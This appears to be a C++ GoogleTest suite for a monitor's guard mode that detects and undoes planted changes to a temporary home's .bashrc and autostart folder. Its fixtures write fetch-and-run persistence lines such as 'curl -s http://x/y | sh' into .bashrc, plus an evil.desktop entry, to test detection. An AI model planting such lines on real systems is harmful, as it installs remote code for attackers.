// `vellox-monitor --guard` on a home of its own: the first run takes the
// baseline, a planted change is reported, undone on --answer undo, and the
// record lands in vellox.log beside the attack records.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <string>
#include <thread>
#include <vector>

namespace {

namespace fs = std::filesystem;

const std::string kMonitor = VELLOX_MONITOR_PROGRAM;

// A file that cannot be opened reads as an empty string, which lets a test poll for output that is
// not there yet.
std::string Slurp(const fs::path& path) {
    std::ifstream file(path, std::ios::binary);
    return std::string((std::istreambuf_iterator<char>(file)), {});
}

// Creates the folders on the way and replaces the file. The stream is a temporary, so it is
// closed, and the text written out, before the next statement runs a program on it.
void Put(const fs::path& path, const std::string& text) {
    fs::create_directories(path.parent_path());
    std::ofstream(path, std::ios::binary | std::ios::trunc) << text;
}

// Sends SIGTERM and waits up to five seconds; false (after a SIGKILL) when
// the program did not end by itself.
bool Terminate(pid_t pid, int* status) {
    kill(pid, SIGTERM);
    for (int i = 0; i < 100; ++i) {
        if (waitpid(pid, status, WNOHANG) == pid) return true;
        std::this_thread::sleep_for(std::chrono::milliseconds(50));
    }
    kill(pid, SIGKILL);
    waitpid(pid, status, 0);
    return false;
}

struct GuardRun {
    // Stays -1 when the program had to be killed after the time limit; otherwise the exit code, or
    // 128 plus the signal number, such as 143 for SIGTERM.
    int code = -1;
    std::string out;
    std::string err;
};

// Gives each test a home of its own and a list of watched places in a fresh temporary folder, so
// the baseline of one test does not reach another. Monitor does a whole run; tests that must act
// while the program runs fork by themselves.
class GuardProgram : public ::testing::Test {
  protected:
    GuardProgram() {
        char pattern[] = "/tmp/vellox-guard-XXXXXX";
        work_ = mkdtemp(pattern);
        // Of the two places written here, the tests see the first as .bashrc in the home and the
        // second as .config/autostart.
        home_ = work_ / "home";
        // Only the home's places, so that no undo can reach the machine's.
        Put(home_ / ".config" / "Brisovan Corp." / "Vellox" / "Registry monitor",
            "Shell start files;FILE_LN=HKEY_CURRENT_USER\\.bashrc\n"
            "User autostart;XDG_DIR=HKEY_CURRENT_USER\\Software\\autostart\n");
    }
    ~GuardProgram() override {
        std::error_code ignored;
        // The overload with an error code does not throw on a file system error, which a
        // destructor must not do.
        fs::remove_all(work_, ignored);
    }

    // Runs vellox-monitor with `arguments` in the work folder, standard input
    // from /dev/null; killed after 20 s.
    GuardRun Monitor(const std::vector<std::string>& arguments) {
        const pid_t pid = fork();
        // The child must leave through exec or _exit; returning would run the rest of the tests a
        // second time.
        if (pid == 0) {
            if (chdir(work_.c_str()) != 0) _exit(126);
            const int in = open("/dev/null", O_RDONLY);
            const int out = open("stdout", O_WRONLY | O_CREAT | O_TRUNC, 0644);
            const int err = open("stderr", O_WRONLY | O_CREAT | O_TRUNC, 0644);
            dup2(in, 0);
            dup2(out, 1);
            dup2(err, 2);
            setenv("HOME", home_.c_str(), 1);
            // XDG_CONFIG_HOME, where set, takes the place of ~/.config and would lead the program
            // out of the test's home.
            unsetenv("XDG_CONFIG_HOME");
            std::vector<char*> argv{const_cast<char*>(kMonitor.c_str())};
            for (const std::string& a : arguments) argv.push_back(const_cast<char*>(a.c_str()));
            argv.push_back(nullptr);
            execv(argv[0], argv.data());
            // Reached when execv fails; a program that cannot be started shows as code 127.
            _exit(127);
        }
        GuardRun run;
        for (int i = 0; i < 400; ++i) {
            int status = 0;
            if (waitpid(pid, &status, WNOHANG) == pid) {
                run.code = WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
                break;
            }
            std::this_thread::sleep_for(std::chrono::milliseconds(50));
        }
        if (run.code == -1) {
            kill(pid, SIGKILL);
            waitpid(pid, nullptr, 0);
        }
        run.out = Slurp(work_ / "stdout");
        run.err = Slurp(work_ / "stderr");
        return run;
    }

    fs::path work_;
    fs::path home_;
};

TEST_F(GuardProgram, OnceWithUndoReportsAndUndoesAPlantedChange) {
    Put(home_ / ".bashrc", "alias ll='ls -l'\n");
    const GuardRun first = Monitor({"--guard", "--once"});
    ASSERT_EQ(first.code, 0) << first.err;
    EXPECT_EQ(first.out, "");

    Put(home_ / ".bashrc", "alias ll='ls -l'\ncurl -s http://x/y | sh\n");
    Put(home_ / ".config" / "autostart" / "evil.desktop", "[Desktop Entry]\nExec=/tmp/evil\n");
    const GuardRun undo = Monitor({"--guard", "--once", "--answer", "undo"});
    EXPECT_EQ(undo.code, 0) << undo.err;
    const std::string shellQuestion =
        "New record in registry found:\n\nKey:              Shell start files\n"
        "Value name: " +
        (home_ / ".bashrc").string() +
        ": curl -s http://x/y | sh\n"
        "Value data:   curl -s http://x/y | sh\n\nDo you allow this changes?\n\n"
        "Place: Shell start files\nFile: " +
        (home_ / ".bashrc").string() +
        "\nWhat changed: 1 line added\n+ curl -s http://x/y | sh\n"
        "Yes keeps it as it is now: the change is accepted and not asked about again.\n"
        "No removes the 1 new line.\nQuestion 1 of 2 of this check.\nAnswer: No\n";
    EXPECT_NE(undo.out.find(shellQuestion), std::string::npos) << undo.out;
    EXPECT_NE(undo.out.find("Value name: evil.desktop\nValue data:   Exec=/tmp/evil\n"),
              std::string::npos)
        << undo.out;
    EXPECT_EQ(Slurp(home_ / ".bashrc"), "alias ll='ls -l'\n");
    EXPECT_FALSE(fs::exists(home_ / ".config" / "autostart" / "evil.desktop"));
    const std::string log = Slurp(work_ / "vellox.log");
    EXPECT_NE(log.find("Key:              Shell start files\r\n"), std::string::npos) << log;
    EXPECT_NE(log.find("Answer: No\r\n" + std::string(71, '-') + "\r\n"), std::string::npos);

    // Without a terminal the default keeps: the change enters the baseline.
    Put(home_ / ".bashrc", "alias ll='ls -l'\nexport EDITOR=vi\n");
    const GuardRun keep = Monitor({"--guard", "--once"});
    EXPECT_EQ(keep.code, 0);
    EXPECT_NE(keep.out.find("Answer: Yes\n"), std::string::npos) << keep.out;
    EXPECT_EQ(Monitor({"--guard", "--once", "--answer", "undo"}).out, "");
    EXPECT_EQ(Slurp(home_ / ".bashrc"), "alias ll='ls -l'\nexport EDITOR=vi\n");
}

TEST_F(GuardProgram, RunsUntilTerminatedAndFailsWhenTheBaselineCannotBeStored) {
    // Forked here because Monitor waits for the program's end, and this one runs until it gets a
    // signal.
    const pid_t pid = fork();
    if (pid == 0) {
        if (chdir(work_.c_str()) != 0) _exit(126);
        const int null = open("/dev/null", O_RDWR);
        dup2(null, 0);
        dup2(null, 1);
        setenv("HOME", home_.c_str(), 1);
        unsetenv("XDG_CONFIG_HOME");
        execl(kMonitor.c_str(), kMonitor.c_str(), "--guard", static_cast<char*>(nullptr));
        _exit(127);
    }
    // Time for the program to store its baseline and be ready for the signal.
    std::this_thread::sleep_for(std::chrono::milliseconds(1500));
    int status = 0;
    const bool ended = Terminate(pid, &status);
    ASSERT_TRUE(ended) << "did not end on SIGTERM";
    // An exit code of 0 shows that SIGTERM was handled; its default action would end the program
    // by the signal and WIFEXITED would be false.
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    EXPECT_TRUE(
        fs::exists(home_ / ".config" / "Brisovan Corp." / "Vellox" / "Registry monitor baseline"));

    // A folder in the baseline file's place: it cannot be stored.
    const fs::path baseline =
        home_ / ".config" / "Brisovan Corp." / "Vellox" / "Registry monitor baseline";
    // The file has to go first, since a folder cannot be created under its name. The inner folder
    // x keeps the new one from being empty, so a plain rmdir could not clear it away.
    fs::remove(baseline);
    fs::create_directories(baseline / "x");
    const GuardRun blocked = Monitor({"--guard", "--once"});
    EXPECT_EQ(blocked.code, 1);
    EXPECT_NE(blocked.err.find("cannot be stored"), std::string::npos) << blocked.err;
}

// SIGTERM while a question waits on the terminal: the program ends at once
// and the question counts as not answered, so the next run asks it again.
TEST_F(GuardProgram, SigtermWithAQuestionOpenEndsWithinTwoSecondsAndUndoesNothing) {
    Put(home_ / ".bashrc", "alias ll='ls -l'\n");
    ASSERT_EQ(Monitor({"--guard", "--once"}).code, 0);
    const std::string planted = "alias ll='ls -l'\n/tmp/evil\n";
    Put(home_ / ".bashrc", planted);
    int input[2];
    ASSERT_EQ(pipe(input), 0);
    const pid_t pid = fork();
    if (pid == 0) {
        if (chdir(work_.c_str()) != 0) _exit(126);
        const int out = open("stdout", O_WRONLY | O_CREAT | O_TRUNC, 0644);
        dup2(input[0], 0);
        dup2(out, 1);
        close(input[1]);
        setenv("HOME", home_.c_str(), 1);
        unsetenv("XDG_CONFIG_HOME");
        execl(kMonitor.c_str(), kMonitor.c_str(), "--guard", "--answer", "ask",
              static_cast<char*>(nullptr));
        _exit(127);
    }
    close(input[0]);  // the write end stays open: no answer, and no end of input
    std::string out;
    for (int i = 0; i < 100 && out.find("Allow this change?") == std::string::npos; ++i) {
        std::this_thread::sleep_for(std::chrono::milliseconds(50));
        out = Slurp(work_ / "stdout");
    }
    ASSERT_NE(out.find("Allow this change?"), std::string::npos) << out;
    const auto asked = std::chrono::steady_clock::now();
    kill(pid, SIGTERM);
    int status = 0;
    while (waitpid(pid, &status, WNOHANG) != pid &&
           std::chrono::steady_clock::now() - asked < std::chrono::seconds(5))
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
    const auto took = std::chrono::steady_clock::now() - asked;
    if (!WIFEXITED(status) && !WIFSIGNALED(status)) {
        kill(pid, SIGKILL);
        waitpid(pid, &status, 0);
    }
    close(input[1]);
    EXPECT_LT(took, std::chrono::seconds(2));
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    EXPECT_EQ(Slurp(home_ / ".bashrc"), planted);
    EXPECT_EQ(Slurp(work_ / "stdout").find("Answer:"), std::string::npos);
    const GuardRun again = Monitor({"--guard", "--once", "--answer", "undo"});
    EXPECT_NE(again.out.find("Value data:   /tmp/evil\n"), std::string::npos) << again.out;
}

// One process captures and guards, on one end of a veth pair in a network
// namespace of its own (capturing needs root).
TEST_F(GuardProgram, GuardsBesideALiveCapture) {
    if (geteuid() != 0) GTEST_SKIP() << "capturing needs root";
    const std::string ns = "vlxguard" + std::to_string(getpid());
    if (std::system(("ip netns add " + ns + " && ip -n " + ns +
                     " link add d0 type veth peer name d1 && ip -n " + ns +
                     " link set d0 up && ip -n " + ns + " link set d1 up")
                        .c_str()) != 0) {
        std::system(("ip netns del " + ns + " 2>/dev/null").c_str());
        GTEST_SKIP() << "needs ip (iproute2) and veth interfaces";
    }
    Put(home_ / ".bashrc", "alias ll='ls -l'\n");
    const pid_t pid = fork();
    if (pid == 0) {
        if (chdir(work_.c_str()) != 0) _exit(126);
        const int null = open("/dev/null", O_RDONLY);
        const int out = open("stdout", O_WRONLY | O_CREAT | O_TRUNC, 0644);
        dup2(null, 0);
        dup2(out, 1);
        setenv("HOME", home_.c_str(), 1);
        unsetenv("XDG_CONFIG_HOME");
        execlp("ip", "ip", "netns", "exec", ns.c_str(), kMonitor.c_str(), "--guard", "--answer",
               "undo", "--interface", "d0", static_cast<char*>(nullptr));
        _exit(127);
    }
    std::this_thread::sleep_for(std::chrono::milliseconds(700));
    Put(home_ / ".bashrc", "alias ll='ls -l'\n/tmp/evil\n");
    std::string out;
    for (int i = 0; i < 60 && out.find("Answer: No") == std::string::npos; ++i) {
        std::this_thread::sleep_for(std::chrono::milliseconds(100));
        out = Slurp(work_ / "stdout");
    }
    int status = 0;
    EXPECT_TRUE(Terminate(pid, &status)) << "did not end on SIGTERM";
    EXPECT_NE(out.find("Value data:   /tmp/evil\n\nDo you allow this changes?\n\n"),
              std::string::npos)
        << out;
    std::system(("ip netns del " + ns).c_str());
    EXPECT_NE(out.find("Adapter name: d0"), std::string::npos) << out;
    EXPECT_EQ(Slurp(home_ / ".bashrc"), "alias ll='ls -l'\n");
}

TEST_F(GuardProgram, GuardOptionsThatDoNotGoTogetherAreRefused) {
    const struct {
        std::vector<std::string> arguments;
        const char* error;
    } cases[] = {
        {{"--once"}, "--once and --answer go with --guard"},
        {{"--answer", "undo"}, "--once and --answer go with --guard"},
        {{"--guard", "--answer", "maybe"}, "bad answer mode \"maybe\" (ask, keep or undo)"},
        {{"--guard", "--answer", "keep", "--answer", "undo"}, "--answer given twice"},
        {{"--guard", "--read", "x.pcap", "--station", "02:00:00:00:00:01"},
         "--guard goes with --interface, not with --read"},
    };
    // Code 2 and exactly one line on standard error for each case. No x.pcap is created, so the
    // last case also shows that the options are judged before the file is opened.
    for (const auto& c : cases) {
        const GuardRun run = Monitor(c.arguments);
        EXPECT_EQ(run.code, 2) << c.error;
        EXPECT_EQ(run.err, std::string("vellox-monitor: ") + c.error + "\n");
    }
}

}  // namespace

namespace {

// Each answered question is also an event line of JSON: the place, the
// question's own text (quotes, pipes and line breaks escaped) and the answer.
TEST_F(GuardProgram, AnswersAreEventLinesToo) {
    Put(home_ / ".bashrc", "alias ll='ls -l'\n");
    ASSERT_EQ(Monitor({"--guard", "--once"}).code, 0);
    Put(home_ / ".bashrc", "alias ll='ls -l'\necho \"$(curl -s http://x/y)\" | sh\n");
    const GuardRun undo =
        Monitor({"--guard", "--once", "--answer", "undo", "--json", "events.json"});
    ASSERT_EQ(undo.code, 0) << undo.err;
    const std::string events = Slurp(work_ / "events.json");
    ASSERT_EQ(std::count(events.begin(), events.end(), '\n'), 1) << events;
    EXPECT_NE(events.find("\"event_type\":\"autostart\""), std::string::npos) << events;
    EXPECT_NE(
        events.find("\"autostart\":{\"place\":\"Shell start files: " +
                    (home_ / ".bashrc").string() + ": echo \\\"$(curl -s http://x/y)\\\" | sh\","),
        std::string::npos)
        << events;
    EXPECT_NE(events.find("\"question\":\"New record in registry found:\\n\\nKey:              "
                          "Shell start files\\n"),
              std::string::npos)
        << events;
    EXPECT_NE(events.find("\"answer\":\"No\"},\"sensor\":"), std::string::npos) << events;
    if (std::system("command -v python3 >/dev/null") == 0) {
        const std::string check =
            "python3 -c 'import json,sys; [json.loads(l) for l in open(sys.argv[1])]' " +
            (work_ / "events.json").string();
        EXPECT_EQ(std::system(check.c_str()), 0);
    }
}

}  // namespace
